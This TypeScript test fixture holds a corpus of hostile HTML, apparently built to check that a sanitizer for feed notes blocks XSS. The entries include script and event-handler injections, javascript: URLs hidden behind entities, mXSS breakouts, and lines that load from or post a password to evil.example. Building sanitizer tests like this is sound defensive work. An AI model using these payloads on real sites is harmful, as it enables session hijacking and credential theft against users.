/**
 * Hostile HTML of the shapes found in the wild, as feed notes might carry it: each payload, if
 * it ever ran, would add one to `window.xss`.
 */
const hit = 'window.xss++';

/** Name and payload. */
export const xssCorpus: readonly [string, string][] = [
  ['script element', `<script>${hit}</script>`],
  ['script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['image error handler', `<img src=x onerror="${hit}">`],
  ['image handler without quotes', `<IMG SRC=x ONERROR=${hit}>`],
  ['svg load handler', `<svg onload="${hit}"><circle r="5"/></svg>`],
  ['svg script', `<svg><script>${hit}</script></svg>`],
  [
    'svg animate to a script address',
    `<svg><a><animate attributeName="href" values="javascript:${hit}"/><text y="20">x</text></a></svg>`,
  ],
  ['body load handler', `<body onload="${hit}">`],
  ['link click handler', `<a href="https://example.org" onclick="${hit}">x</a>`],
  ['script address', `<a href="javascript:${hit}">x</a>`],
  ['script address, upper case', `<a href="JaVaScRiPt:${hit}">x</a>`],
  ['script address behind a tab entity', `<a href="jav&#x09;ascript:${hit}">x</a>`],
  ['script address behind a newline entity', `<a href="java&#10;script:${hit}">x</a>`],
  [
    'script address in entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${hit}">x</a>`,
  ],
  ['script address after spaces and controls', `<a href=" &#14; javascript:${hit}">x</a>`],
  ['vbscript address', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data address in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['data address in a picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
  ['frame with inline document', `<iframe srcdoc="<script>parent.${hit}</script>"></iframe>`],
  ['frame with a script address', `<iframe src="javascript:${hit}"></iframe>`],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  ],
  ['math namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`],
  [
    'form and math (mXSS)',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${hit}">`,
  ],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${hit}>">`],
  [
    'style element',
    `<style>@import "https://evil.example/x.css"; body{background:url("javascript:${hit}")}</style>`,
  ],
  ['style breakout into an image', `<style><img src=x onerror="${hit}"></style>`],
  ['style attribute', `<p style="background:url('javascript:${hit}')">x</p>`],
  [
    'form posting elsewhere',
    '<form action="https://evil.example/steal"><input name="password"><button>Go</button></form>',
  ],
  ['button with a form action', `<button formaction="javascript:${hit}">x</button>`],
  ['base address', '<base href="https://evil.example/"><a href="page">x</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['details toggle handler', `<details open ontoggle="${hit}"><summary>x</summary></details>`],
  ['focus handler with autofocus', `<input autofocus onfocus="${hit}">`],
  ['template content', `<template><img src=x onerror="${hit}"></template>`],
  ['comment breakout', `<!--<img src="--><img src=x onerror=${hit}//">`],
  [
    'picture source set',
    '<img srcset="data:image/png;base64,iVBORw0KGgo= 1x" src="https://cdn.example.org/a.png">',
  ],
];
